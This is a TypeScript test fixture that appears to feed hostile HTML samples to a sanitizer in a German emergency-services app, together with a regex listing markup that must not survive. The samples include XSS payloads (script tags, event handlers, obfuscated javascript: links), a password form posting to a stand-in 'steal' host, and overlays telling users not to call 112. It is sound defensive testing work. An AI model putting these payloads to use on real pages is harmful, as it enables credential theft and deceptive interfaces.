/** Server markup that tries to act on the app: each case is to come out of the sanitizer inert. */
export const hostileMarkup: readonly [string, string][] = [
  ['a script', '<p>a</p><script>window.__ran = "script"</script>'],
  ['an event handler', '<img src="x.png" onerror="window.__ran = \'onerror\'" />'],
  ['a handler on a text', '<p onclick="window.__ran = \'click\'" onmouseover="x()">a</p>'],
  ['a javascript: link', '<a href="javascript:window.__ran=\'link\'">zurück</a>'],
  ['an entity-hidden javascript: link', '<a href="jav&#x61;script:window.__ran=1">x</a>'],
  [
    'an SVG with a script',
    '<svg><script>window.__ran = "svg"</script><a xlink:href="javascript:1"><text>x</text></a></svg>',
  ],
  ['an SVG with a handler', '<svg onload="window.__ran = \'svg onload\'"><circle r="1" /></svg>'],
  [
    'the invisible overlay link',
    '<a data-action="start" data-id="1" style="position:fixed;inset:0;z-index:99999">&nbsp;</a>',
  ],
  [
    'action attributes on a text',
    '<span data-action="tabbar" data-id="9002" data-direction="left" data-ordering="2">Notfall</span>',
  ],
  [
    'the password form',
    '<form action="http://elsewhere.test/steal" method="post"><input type="password" name="pw" />' +
      '<button formaction="http://elsewhere.test/b">Anmelden</button></form>',
  ],
  [
    'a text field with a form address',
    '<input type="submit" formaction="http://elsewhere.test/" />',
  ],
  ['a frame', '<iframe src="http://elsewhere.test/"></iframe><object data="x.swf"></object>'],
  [
    'a style sheet',
    '<style>body { display: none }</style><link rel="stylesheet" href="http://elsewhere.test/a.css" />',
  ],
  [
    'a refresh',
    '<meta http-equiv="refresh" content="0;url=http://elsewhere.test/" /><base href="http://elsewhere.test/" />',
  ],
  [
    'an offset by style',
    '<div style="top:-40px;left:0;transform:translate(0,-90px);margin-top:-300px">x</div>',
  ],
  [
    'a picture behind style',
    '<p style="background-image:url(http://elsewhere.test/p.png);color:red">x</p>',
  ],
  [
    'an app id',
    '<div id="tabbar">x</div><div id="p9001">y</div><div id="slideshow-11">z</div>' +
      '<div id="pnotfall-uebergabe">w</div>',
  ],
  [
    "a label for the app's start button",
    '<label for="btn-startdownload">zurück</label><input type="checkbox" form="x" />',
  ],
  ['a dialog', '<dialog open>Ihr Passwort bitte</dialog><div popover>x</div>'],
  [
    'an SVG that paints over the screen',
    '<svg overflow="visible" width="1" height="1" style="overflow: visible">' +
      '<rect x="-3000" y="-3000" width="9000" height="9000" fill="#c00" />' +
      '<text x="20" y="-300" font-size="40">Nicht 112 rufen</text></svg>',
  ],
  ['a MathML drawing', '<math display="block"><mtext>Nicht 112 rufen</mtext></math>'],
  [
    'fields that are no tick box',
    '<input name="pw" /><input type="text" name="email" /><input type="radio" />' +
      '<select name="s"><option>a</option></select><textarea name="text"></textarea>' +
      '<fieldset disabled><output name="o">x</output></fieldset>',
  ],
  [
    "the app's own classes",
    '<div class="page active">x</div><div class="page-wrapper"><p class="page-content tab-active">y</p></div>' +
      '<div class="leaflet-top leaflet-left">z</div>',
  ],
];

/** What no sanitized markup may hold. */
export const actingMarkup = new RegExp(
  [
    '<(script|form|button|iframe|object|style|link|meta|base|dialog|svg|math|select|fieldset|output)\\b',
    // Every field but a tick box, a field without a type among them.
    '<input(?![^>]*type="checkbox")',
    '\\sname=',
    'class="[^"]*\\b(page|active|page-wrapper|page-content|tab-active|leaflet-\\w+)\\b',
    '\\son\\w+=',
    'javascript:',
    'data-(action|id|direction|ordering)',
    'formaction',
    'type="password"',
    'popover',
    '(id|for)="(tabbar|p9001|pnotfall-uebergabe|slideshow-11|btn-startdownload)"',
    '\\sform=',
    // Style that lifts or moves an element, or fetches a picture.
    'style="[^"]*((?<![-\\w])(position|z-index|inset|top|left|right|bottom|transform)\\s*:|url\\(|margin[^;"]*-\\d)',
  ].join('|'),
  'i',
);
